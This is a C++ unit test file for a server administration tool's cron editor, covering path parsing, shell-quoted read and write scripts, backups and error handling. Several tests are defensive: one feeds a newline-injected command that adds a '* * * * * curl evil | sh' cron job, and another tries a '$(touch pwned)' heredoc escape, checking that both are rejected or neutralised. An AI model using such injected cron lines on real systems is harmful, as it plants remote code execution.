#include <gtest/gtest.h>

#include <filesystem>
#include <set>

#include "admin/cron/cron_edit.h"
#include "admin/cron/cron_load.h"
#include "admin/shared/backup_stamp.h"
#include "admin/support/local_runner.h"

namespace vx {
namespace {

using Clock = std::chrono::system_clock;

// A key is accepted only as "file:" plus an absolute path. The path comes back unquoted, as "it's"
// shows; quoting is left to the script builders.
TEST(CronSourcePath, Table) {
    struct Case { const char* key; const char* want; } cases[] = {
        {"file:/etc/crontab", "/etc/crontab"},
        {"file:/etc/cron.d/it's", "/etc/cron.d/it's"},
        {"file:", nullptr},
        {"file:etc/crontab", nullptr},  // relative paths would depend on the remote working folder
        {"", nullptr},
        {"/etc/crontab", nullptr},
        {"user:deploy", nullptr},
    };
    for (const auto& c : cases) {
        auto got = cronSourcePath(c.key);
        if (c.want) {
            ASSERT_TRUE(got) << c.key;
            EXPECT_EQ(*got, c.want);
        } else {
            ASSERT_FALSE(got) << c.key;
            EXPECT_EQ(got.error().message, "invalid cron source");
        }
    }
}

// The number gives the first candidate, and a counter is appended while the candidate occurs in
// the content. Here "..._42__" and "..._42__1__" both occur, so "..._42__2__" is chosen.
TEST(ChooseCronHeredocMarker, NeverInContent) {
    EXPECT_EQ(chooseCronHeredocMarker("0 5 * * * /x\n", 42), "__TARNVELLE_CRON_42__");
    std::string hostile = "__TARNVELLE_CRON_42__\n__TARNVELLE_CRON_42__1__\n";
    std::string m = chooseCronHeredocMarker(hostile, 42);
    EXPECT_EQ(hostile.find(m), std::string::npos);
    EXPECT_EQ(m, "__TARNVELLE_CRON_42__2__");
}

TEST(CronScripts, ExactTexts) {
    // crontab's standard error is caught apart from the listing; only
    // "no crontab for USER" counts as empty.
    const std::string listing =
        "{ msg=$(crontab -l 2>&1 1>&3 3>&-); rc=$?; } 3>";
    // An empty message falls through to the second branch, where the default text names the exit
    // status, so a silent failure still gives an error to show.
    const std::string failUnlessNoCrontab =
        "if [ \"$rc\" -ne 0 ]; then\n\tcase $msg in\n\t\"no crontab for \"*) ;;\n"
        "\t*) printf '%s\\n' \"${msg:-crontab -l failed with status $rc}\"; exit 1 ;;\n\tesac\nfi\n";
    // The listing leaves its "3>" open and each script completes it: "&1" sends the jobs to
    // standard output here, and the write script names the backup file instead. rc and msg are set
    // to a failure beforehand because a redirection that fails keeps the braces from running, and
    // those values are then what the check sees.
    EXPECT_EQ(buildCronUserReadScript(),
              "\nrc=1\nmsg=\"cannot read the crontab\"\n" + listing + "&1\n" + failUnlessNoCrontab);
    // A quote inside the path becomes '\'' (close, escaped quote, reopen). A missing file prints
    // nothing and succeeds, so it reads as empty and an add can create it.
    EXPECT_EQ(buildCronFileReadScript("/etc/cron.d/a'b"),
              "if [ -e '/etc/cron.d/a'\\''b' ]; then\n\tcat -- '/etc/cron.d/a'\\''b'\nfi\n");
    // The listing goes straight into the backup, and a failure exits before "crontab -" replaces
    // anything. The loop takes the first free name: STAMP.bak, then STAMP.1.bak, STAMP.2.bak.
    // Quoting the marker as <<'M' keeps the shell from expanding $ or backticks in the content.
    EXPECT_EQ(buildCronUserWriteScript("@daily /x\n", "20240131_235959", "M"),
              "\nbackup=\"$HOME/.tarnvelle_crontab.20240131_235959.bak\"\n"
              "n=1\nwhile [ -e \"$backup\" ]; do backup=\"$HOME/.tarnvelle_crontab.20240131_235959.$n.bak\"; "
              "n=$((n + 1)); done\n"
              "rc=1\nmsg=\"cannot write the backup $backup\"\n" + listing + "\"$backup\"\n" + failUnlessNoCrontab +
              "crontab - <<'M'\n@daily /x\nM\n");
    // Backups of cron.d files go to the folder beside it, which cron never reads.
    EXPECT_EQ(buildCronFileWriteScript("/etc/cron.d/a'b", "@daily root /x\n", "20240131_235959", "M"),
              "\nset -e\ntmp=$(mktemp)\ncat > \"$tmp\" <<'M'\n@daily root /x\nM\n"
              "mkdir -p -m 700 -- '/etc/cron.d.bak'\n"
              "backup='/etc/cron.d.bak/a'\\''b.bak.20240131_235959'\n"
              "n=1\nwhile [ -e \"$backup\" ]; do backup='/etc/cron.d.bak/a'\\''b.bak.20240131_235959'.$n; "
              "n=$((n + 1)); done\n"
              "if [ -f '/etc/cron.d/a'\\''b' ]; then\n"
              "\tcp '/etc/cron.d/a'\\''b' \"$backup\"\nfi\n"
              "cat \"$tmp\" > '/etc/cron.d/a'\\''b'\nrm -f \"$tmp\"\n");
    // Outside a cron.d folder no folder is made and the backup lies beside the file. Empty content
    // puts the closing marker directly after the opening line, which yields an empty file. "set
    // -e" ends the script if the copy fails, before the target is touched, and writing with "cat
    // >" instead of moving the temporary file keeps the target's owner and mode.
    EXPECT_EQ(buildCronFileWriteScript("/etc/crontab", "", "S", "M"),
              "\nset -e\ntmp=$(mktemp)\ncat > \"$tmp\" <<'M'\nM\nbackup='/etc/crontab.bak.S'\n"
              "n=1\nwhile [ -e \"$backup\" ]; do backup='/etc/crontab.bak.S'.$n; n=$((n + 1)); done\n"
              "if [ -f '/etc/crontab' ]; then\n\tcp '/etc/crontab' \"$backup\"\nfi\n"
              "cat \"$tmp\" > '/etc/crontab'\nrm -f \"$tmp\"\n");
}

// Gives each test its own folder, which serves as HOME as well, so the user crontab's backups land
// next to the table.
struct CronEditFixture : ::testing::Test {
    test::TempDir dir;
    test::LocalRunner runner;
    std::string table;

    void SetUp() override {
        table = dir.file("crontab");
        runner.env["VX_CRONTAB_FILE"] = table;
        runner.env["HOME"] = dir.path();
    }

    // Has no line number or raw line, which is enough for an add but not for an update or delete,
    // as those look for an existing line.
    CronEntry userEntry(const std::string& schedule, const std::string& command) {
        CronEntry e;
        e.sourceKey = "user:deploy";
        e.sourceLabel = "User Crontab";
        e.schedule = schedule;
        e.command = command;
        return e;
    }

    // A failed load is recorded and gives an empty list, so callers assert the size before they
    // index into it.
    std::vector<CronEntry> loadUserEntries() {
        Server s;
        s.username = "deploy";
        auto r = loadCronEntries(s, runner);
        EXPECT_TRUE(r) << r.error().message;
        return r ? r->entries : std::vector<CronEntry>{};
    }

    // The table itself is named "crontab" without the prefix and is not counted.
    size_t backupCount() {
        size_t n = 0;
        for (const auto& f : std::filesystem::directory_iterator(dir.path()))
            n += f.path().filename().string().starts_with(".tarnvelle_crontab.");
        return n;
    }
};

// Content that a shell would expand, and text that looks like the marker,
// arrive in the crontab byte for byte.
TEST_F(CronEditFixture, UserWriteKeepsContentVerbatim) {
    std::string content =
        "# $HOME `id` $(reboot) 'single' \"double\" \\\n"
        "# __TARNVELLE_CRON_1__\n"
        "0 5 * * * echo $PATH > /tmp/out 2>&1 # it's\n";
    // One nanosecond after the epoch makes the first marker candidate __TARNVELLE_CRON_1__, the
    // very text in the second content line.
    auto now = Clock::time_point(std::chrono::nanoseconds(1));
    ASSERT_TRUE(writeCronSourceContent("user:deploy", content, runner, now));
    EXPECT_EQ(test::readFile(table), content);
    EXPECT_EQ(backupCount(), 1u);  // an empty backup when there was no crontab
    // The user's own crontab is written by a plain script, while system files go through
    // "elevated" calls.
    EXPECT_EQ(runner.calls.back().kind, "script");
}

// A content line equal to the time-based marker cannot end the
// here-document early.
TEST_F(CronEditFixture, FileWriteSurvivesMarkerLine) {
    std::string path = dir.file("cron.d-file");
    // With the clock at 7 ns the first line equals the first marker candidate. If it closed the
    // here-document, the shell would run the next line and create "pwned".
    std::string content = "__TARNVELLE_CRON_7__\n$(touch " + dir.file("pwned") + ")\n";
    auto now = Clock::time_point(std::chrono::nanoseconds(7));
    ASSERT_TRUE(writeCronSourceContent("file:" + path, content, runner, now));
    EXPECT_EQ(test::readFile(path), content);
    EXPECT_FALSE(std::filesystem::exists(dir.file("pwned")));
}

TEST_F(CronEditFixture, AddUpdateDeleteRoundTrip) {
    // Starts with a CRLF line and a last line without a newline. The add writes LF endings and
    // ends the last job first; otherwise the new job would be glued onto "/bin/backup".
    test::writeFile(table, "MAILTO=ops\r\n0 5 * * * /bin/backup");
    ASSERT_TRUE(addCronEntry(runner, userEntry("@daily", "/usr/bin/rotate --all")));
    EXPECT_EQ(test::readFile(table), "MAILTO=ops\n0 5 * * * /bin/backup\n@daily /usr/bin/rotate --all\n");

    auto entries = loadUserEntries();
    ASSERT_EQ(entries.size(), 2u);
    // Disabling keeps the job in its place and puts "# " before it, so a later load still finds it
    // as an entry with enabled set to false.
    CronEntry off = entries[0];
    off.enabled = false;
    ASSERT_TRUE(updateCronEntry(runner, entries[0], off));
    EXPECT_EQ(test::readFile(table), "MAILTO=ops\n# 0 5 * * * /bin/backup\n@daily /usr/bin/rotate --all\n");

    // Loaded again because the first job's line now reads differently from the copy loaded before.
    entries = loadUserEntries();
    ASSERT_EQ(entries.size(), 2u);
    EXPECT_FALSE(entries[0].enabled);
    ASSERT_TRUE(deleteCronEntry(runner, entries[1]));
    EXPECT_EQ(test::readFile(table), "MAILTO=ops\n# 0 5 * * * /bin/backup\n");
    EXPECT_GE(backupCount(), 1u);
}

// Writes within one second keep every earlier state in a backup of its own.
TEST_F(CronEditFixture, BackupsOfOneSecondDoNotOverwriteEachOther) {
    // One fixed time for all four writes forces equal stamps, so only the added number can keep
    // the names apart.
    auto now = Clock::now();
    test::writeFile(table, "@daily /a\n");
    ASSERT_TRUE(writeCronSourceContent("user:deploy", "@daily /b\n", runner, now));
    ASSERT_TRUE(writeCronSourceContent("user:deploy", "@daily /c\n", runner, now));
    std::string path = dir.file("sys");
    test::writeFile(path, "@daily root /a\n");
    ASSERT_TRUE(writeCronSourceContent("file:" + path, "@daily root /b\n", runner, now));
    ASSERT_TRUE(writeCronSourceContent("file:" + path, "@daily root /c\n", runner, now));
    // A multiset ignores the folder's order yet would show a state saved twice. The two "/c"
    // states are missing because a backup holds what a write replaces, and nothing replaced them.
    std::multiset<std::string> saved;
    // ".bak" occurs in both naming schemes: before the number for the user crontab, before the
    // stamp for files.
    for (const auto& f : std::filesystem::directory_iterator(dir.path()))
        if (f.path().filename().string().find(".bak") != std::string::npos) saved.insert(test::readFile(f.path()));
    EXPECT_EQ(saved, (std::multiset<std::string>{"@daily /a\n", "@daily /b\n", "@daily root /a\n", "@daily root /b\n"}));
}

// The hour changes from 5 to 6 after the load, so the loaded raw line is no longer in the table
// and the delete has nothing it may remove.
TEST_F(CronEditFixture, StaleLineIsNeverOverwritten) {
    test::writeFile(table, "0 5 * * * /bin/backup\n");
    auto entries = loadUserEntries();
    ASSERT_EQ(entries.size(), 1u);
    test::writeFile(table, "0 6 * * * /bin/backup\n");  // someone edited it meanwhile
    // Counted after the load, so the difference covers the delete alone: one call that reads the
    // table before comparing.
    size_t before = runner.calls.size();
    auto r = deleteCronEntry(runner, entries[0]);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message, "cron entry no longer matches User Crontab; refresh the scheduler and try again");
    EXPECT_EQ(test::readFile(table), "0 6 * * * /bin/backup\n");
    EXPECT_EQ(runner.calls.size(), before + 1);  // read only, no write
}

// A newline in the command would put "* * * * * curl evil | sh" on a line of its own, which cron
// would run as a second job.
TEST_F(CronEditFixture, MultiLineCommandIsRejectedBeforeAnyRemoteCall) {
    test::writeFile(table, "0 5 * * * /bin/backup\n");
    auto r = addCronEntry(runner, userEntry("* * * * *", "echo hi\n* * * * * curl evil | sh"));
    ASSERT_FALSE(r);
    EXPECT_EQ(test::readFile(table), "0 5 * * * /bin/backup\n");
}

// The backup is made before crontab judges the new content, so one exists even though the write is
// refused and the old table stays.
TEST_F(CronEditFixture, RefusedCrontabIsAnErrorAfterBackup) {
    test::writeFile(table, "0 5 * * * /bin/backup\n");
    auto r = writeCronSourceContent("user:deploy", "not a cron line\n", runner);
    ASSERT_FALSE(r);
    EXPECT_NE(r.error().message.find("errors in crontab file"), std::string::npos);
    EXPECT_EQ(test::readFile(table), "0 5 * * * /bin/backup\n");
    EXPECT_EQ(backupCount(), 1u);
}

TEST_F(CronEditFixture, SystemFileEditKeepsModeAndBacksUp) {
    // The space and the quote in the name take the path through the shell quoting of both the read
    // and the write script.
    std::string path = dir.file("it's cron");
    test::writeFile(path, "SHELL=/bin/sh\r\n17 * * * * root /hourly\r\n");
    std::filesystem::permissions(path, std::filesystem::perms(0640));
    std::string key = "file:" + path;
    CronEntry e;
    e.sourceKey = key;
    e.sourceLabel = path;
    e.system = true;
    e.lineNumber = 2;
    // Holds no carriage return although the file's line ends in CRLF; the match has to work all
    // the same.
    e.rawLine = "17 * * * * root /hourly";
    e.schedule = "17 * * * *";
    e.user = "root";
    e.command = "/hourly";
    CronEntry changed = e;
    changed.user = "www-data";
    ASSERT_TRUE(updateCronEntry(runner, e, changed));
    // The whole file comes out with LF endings, not just the edited line, while the backup below
    // keeps the CRLF bytes.
    EXPECT_EQ(test::readFile(path), "SHELL=/bin/sh\n17 * * * * www-data /hourly\n");
    EXPECT_EQ(std::filesystem::status(path).permissions(), std::filesystem::perms(0640));
    size_t backups = 0;
    for (const auto& f : std::filesystem::directory_iterator(dir.path()))
        if (f.path().filename().string().starts_with("it's cron.bak.")) {
            ++backups;
            EXPECT_EQ(test::readFile(f.path()), "SHELL=/bin/sh\r\n17 * * * * root /hourly\r\n");
        }
    EXPECT_EQ(backups, 1u);
    // Reading goes through the elevated call as well, since a system file may not be readable for
    // the login user.
    for (const auto& c : runner.calls) EXPECT_EQ(c.kind, "elevated");
}

TEST_F(CronEditFixture, SystemFileCreatedWhenMissingAndEmptiedOnLastDelete) {
    std::string path = dir.file("new-file");
    CronEntry e;
    e.sourceKey = "file:" + path;
    e.sourceLabel = path;
    e.system = true;
    e.schedule = "@reboot";
    e.user = "root";
    e.command = "/start";
    ASSERT_TRUE(addCronEntry(runner, e));
    EXPECT_EQ(test::readFile(path), "@reboot root /start\n");
    e.lineNumber = 1;
    e.rawLine = "@reboot root /start";
    ASSERT_TRUE(deleteCronEntry(runner, e));
    // Deleting the last job empties the file but does not remove it.
    EXPECT_TRUE(std::filesystem::exists(path));
    EXPECT_EQ(test::readFile(path), "");
}

// Only "no crontab for USER" reads as an empty crontab. Any other failure
// of "crontab -l" stops the edit with crontab's message: taken as empty,
// the write would replace every job with the one being added.
TEST_F(CronEditFixture, FailedCrontabReadAbortsTheEdit) {
    // In the first case the listing reports no crontab although the table holds a job. That job is
    // gone afterwards, which is the loss the other two cases must prevent.
    struct Case {
        const char* name;
        const char* listing;  // what "crontab -l" does
        const char* wantError;  // nullptr: the add succeeds
        const char* wantTable;
    } cases[] = {
        {"no crontab yet", "echo \"no crontab for $(id -un)\" >&2; exit 1", nullptr, "@daily /new\n"},
        {"unreadable spool", "echo 'crontab: cannot open your crontab: Permission denied' >&2; exit 1",
         "crontab: cannot open your crontab: Permission denied", "0 5 * * * /bin/backup\n"},
        {"silent failure", "exit 2", "crontab -l failed with status 2", "0 5 * * * /bin/backup\n"},
    };
    for (const auto& c : cases) {
        test::TempDir fake;
        fake.write("crontab", std::string("#!/bin/sh\n[ \"$1\" = -l ] || exec ") + test::doublesPath() +
                                  "/crontab \"$@\"\n" + c.listing + "\n",
                   true);
        test::LocalRunner local = runner;
        // The folder is put first in the path so that this crontab is found before the usual one.
        local.path = fake.path() + ":" + runner.path;
        // Reset in each round, because a successful add replaces the table.
        test::writeFile(table, "0 5 * * * /bin/backup\n");
        auto r = addCronEntry(local, userEntry("@daily", "/new"));
        if (c.wantError) {
            ASSERT_FALSE(r) << c.name;
            EXPECT_NE(r.error().message.find(c.wantError), std::string::npos) << c.name << ": " << r.error().message;
        } else {
            ASSERT_TRUE(r) << c.name << ": " << r.error().message;
        }
        EXPECT_EQ(test::readFile(table), c.wantTable) << c.name;
    }
}

// A backup that cannot be written stops the write before crontab runs.
TEST_F(CronEditFixture, FailedBackupAbortsTheWrite) {
    test::writeFile(table, "0 5 * * * /bin/backup\n");
    // The folder does not exist, so the redirection into the backup fails, the listing never runs,
    // and the message set beforehand is what the script reports.
    runner.env["HOME"] = dir.file("no-such-home");
    auto r = writeCronSourceContent("user:deploy", "@daily /new\n", runner);
    ASSERT_FALSE(r);
    EXPECT_NE(r.error().message.find("cannot write the backup"), std::string::npos) << r.error().message;
    EXPECT_EQ(test::readFile(table), "0 5 * * * /bin/backup\n");
}

// Cron daemons that read every file in a cron.d folder not starting with a
// dot would run a backup lying there as a crontab of its own (the old jobs
// twice, a disabled job still on). The backup goes to "cron.d.bak" beside
// the folder, and nothing but the edited file is left in cron.d.
TEST_F(CronEditFixture, CronDBackupLiesOutsideTheFolderCronReads) {
    // The folder only shares its last name with /etc/cron.d, so the choice of backup place must go
    // by the name "cron.d" and not by the full path.
    std::string folder = dir.file("cron.d");
    std::filesystem::create_directory(folder);
    std::string path = folder + "/nightly";
    test::writeFile(path, "0 3 * * * root /bin/nightly\n");
    // Both writes share this time, so the second backup gets the same name with ".1" added.
    auto now = Clock::now();
    ASSERT_TRUE(writeCronSourceContent("file:" + path, "# 0 3 * * * root /bin/nightly\n", runner, now));
    ASSERT_TRUE(writeCronSourceContent("file:" + path, "", runner, now));
    std::vector<std::string> inFolder;
    for (const auto& f : std::filesystem::directory_iterator(folder)) inFolder.push_back(f.path().filename());
    EXPECT_EQ(inFolder, std::vector<std::string>{"nightly"});
    // Gives the name without a number; the script adds one only when that name is taken, which is
    // why ".1" is appended by hand below.
    std::string backup = cronFileBackupPath(path, backupTimestamp(now));
    EXPECT_EQ(backup, dir.file("cron.d.bak/nightly.bak.") + backupTimestamp(now));
    EXPECT_EQ(test::readFile(backup), "0 3 * * * root /bin/nightly\n");
    EXPECT_EQ(test::readFile(backup + ".1"), "# 0 3 * * * root /bin/nightly\n");
    // The mode comes from "mkdir -m 700", so other users cannot read the old jobs through the
    // backup folder.
    EXPECT_EQ(std::filesystem::status(dir.file("cron.d.bak")).permissions(), std::filesystem::perms(0700));
    // Other files keep their backup beside them.
    EXPECT_EQ(cronFileBackupPath("/etc/crontab", "S"), "/etc/crontab.bak.S");
    EXPECT_EQ(cronFileBackupPath("/etc/cron.d/php", "S"), "/etc/cron.d.bak/php.bak.S");
}

// A bad key fails before the runner is used at all. With a valid key the first call is the read,
// and its error comes back unchanged.
TEST(CronEdit, InvalidKeyAndRunnerErrors) {
    test::FakeRunner fake;
    CronEntry e;
    e.sourceKey = "file:";
    e.schedule = "@daily";
    e.command = "/x";
    auto r = addCronEntry(fake, e);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message, "invalid cron source");
    EXPECT_TRUE(fake.calls.empty());

    // The only reply prepared is the failing read, standing for sudo refusing the login user.
    fake.replies.push_back(fail(ErrorCode::Auth, "sudo: a password is required"));
    e.sourceKey = "file:/etc/crontab";
    r = addCronEntry(fake, e);
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message, "sudo: a password is required");
    EXPECT_EQ(fake.calls.size(), 1u);  // nothing written after a failed read
}

}  // namespace
}  // namespace vx
